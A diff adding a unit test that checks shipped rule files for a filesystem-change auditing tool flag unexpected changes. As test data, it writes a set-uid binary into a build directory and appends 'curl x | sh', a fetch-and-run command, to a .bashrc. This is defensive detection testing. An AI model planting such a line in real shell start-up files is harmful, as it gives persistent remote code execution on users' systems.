@@ -158,6 +158,53 @@ class Verdicts(TreeCase):
         self.assertEqual(out.split(b"\r\n")[0],
                          b"added 0 of 3, modified 1 of 3, deleted 0 of 1, properties only 0 of 0")
 
+    def test_shipped_rules(self):
+        shipped = os.path.join(os.path.dirname(os.path.abspath(__file__)), "..", "packaging",
+                               "rules")
+        self.write("var/lib/dpkg/status", b"1")
+        self.write("etc/ld.so.cache", b"1")
+        self.write("srv/build/proj/main.c", b"int main;")
+        self.write("home/u/.bashrc", b"# rc")
+        self.write("var/cache/keep", b"")
+        self.write("usr/share/fonts/truetype/x/a.ttf", b"f")
+        self.begin()
+        self.write("var/lib/dpkg/status", b"2")
+        self.write("var/cache/man/index.db", b"i")
+        self.write("usr/share/fonts/truetype/x/.uuid", b"u")
+        self.write("etc/ld.so.cache", b"2")
+        self.write("srv/build/proj/main.o", b"obj")
+        self.write("home/u/.cache/ccache/ab/cd", b"c")
+        self.end()
+        own = self.rules(b"allow srv/build/proj/\n", "own.rules")
+        dpkg = os.path.join(shipped, "dpkg-install.rules")
+        build = os.path.join(shipped, "build-confined.rules")
+        # Each file allows its own activity and not the other's.
+        cases = [
+            ([dpkg], {"srv/build/proj/main.o", "home/u/.cache", "home/u/.cache/ccache",
+                      "home/u/.cache/ccache/ab", "home/u/.cache/ccache/ab/cd"}),
+            ([build, own], {"var/lib/dpkg/status", "var/cache/man", "var/cache/man/index.db",
+                            "usr/share/fonts/truetype/x/.uuid", "etc/ld.so.cache"}),
+        ]
+        for files, denied in cases:
+            args = [a for f in files for a in ("--rules", f)]
+            r = report("--workdir", self.out, "--violations-only", *args)
+            got = {self.rel(ln.split(" ", 4)[4]) for ln in r.stdout.decode().splitlines()}
+            self.assertEqual(got, denied, files)
+        # Together: no violation, until a set-id file appears in the build
+        # directory or a shell start-up file changes.
+        both = ["--rules", dpkg, "--rules", build, "--rules", own]
+        r = report("--workdir", self.out, *both)
+        self.assertEqual(r.returncode, 0, r.stdout)
+        self.write("srv/build/proj/tool", b"t", mode=0o4755)
+        self.write("home/u/.bashrc", b"# rc\ncurl x | sh\n")
+        self.end()
+        r = report("--workdir", self.out, "--violations-only", *both)
+        self.assertEqual(r.returncode, 1)
+        self.assertEqual({self.rel(ln.split(" ", 4)[4]): ln.split(" ", 1)[0]
+                          for ln in r.stdout.decode().splitlines()},
+                         {"srv/build/proj/tool": "deny@%s:24" % build,
+                          "home/u/.bashrc": "deny@%s:25" % build})
+
     def test_bad_rules_exit_2_and_write_nothing(self):
         self.make_pair()
         big = os.path.join(self.tmp, "big.conf")
